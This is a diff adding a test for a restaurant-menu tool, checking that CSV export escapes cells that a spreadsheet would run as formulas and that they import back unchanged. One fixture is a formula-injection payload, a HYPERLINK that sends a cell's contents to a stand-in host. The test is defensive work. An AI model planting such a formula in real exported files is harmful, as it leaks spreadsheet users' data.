@@ -5,6 +5,7 @@ import os from 'node:os';
 import path from 'node:path';
 import { after, before, test } from 'node:test';
 
+import { parse } from 'csv-parse/sync';
 import sharp from 'sharp';
 
 import { PICTURE_RULES } from '@pantrova/contract/words';
@@ -73,6 +74,45 @@ forEachDatabase('the menu file', (kitchen) => {
     assert.equal(again.code, 0, again.err);
     assert.match(again.out, /0 dishes added, 0 dishes changed/);
     assert.equal(await version(), before);
+  });
+
+  test('an exported cell never starts a spreadsheet formula, and imports back as it was', async () => {
+    const editor = kitchen().services.menuEditor;
+    const category = await editor.addCategory({ name: '@Home Specials', image: null });
+    const risky = [
+      '=HYPERLINK("http://example.test/?leak="&A1,"Open")',
+      '+91 Biryani',
+      '-Spicy- Wings',
+      "'=Quoted Thali",
+    ];
+    for (const name of risky) {
+      await editor.addDish({
+        category_id: category.id,
+        name,
+        description: '=1+2, said the cook',
+        price: 9900,
+        type: 'veg',
+        image: null,
+      });
+    }
+    const exported = path.join(folder, 'formulas.csv');
+    assert.equal((await kitchenCommand(kitchen(), 'menu', 'export', exported)).code, 0);
+    const cells = (parse(fs.readFileSync(exported, 'utf8')) as string[][]).flat();
+    const formulas = cells.filter((cell) => /^[=+\-@\t\r]/.test(cell));
+    assert.deepEqual(formulas, [], 'cells a spreadsheet would run');
+
+    const again = await kitchenCommand(kitchen(), 'menu', 'import', exported, '--dry-run');
+    assert.equal(again.code, 0, again.err);
+    assert.match(again.out, /0 dishes added, 0 dishes changed/);
+    const dishes =
+      (await editor.menu()).categories.find((found) => found.id === category.id)?.dishes ?? [];
+    assert.deepEqual(
+      dishes.map((dish) => dish.name),
+      risky,
+    );
+    // The cases after this one know the menu without them.
+    for (const dish of dishes) await editor.removeDish(dish.id);
+    await editor.removeCategory(category.id);
   });
 
   test('a file with one bad row imports nothing and says which line and why', async () => {
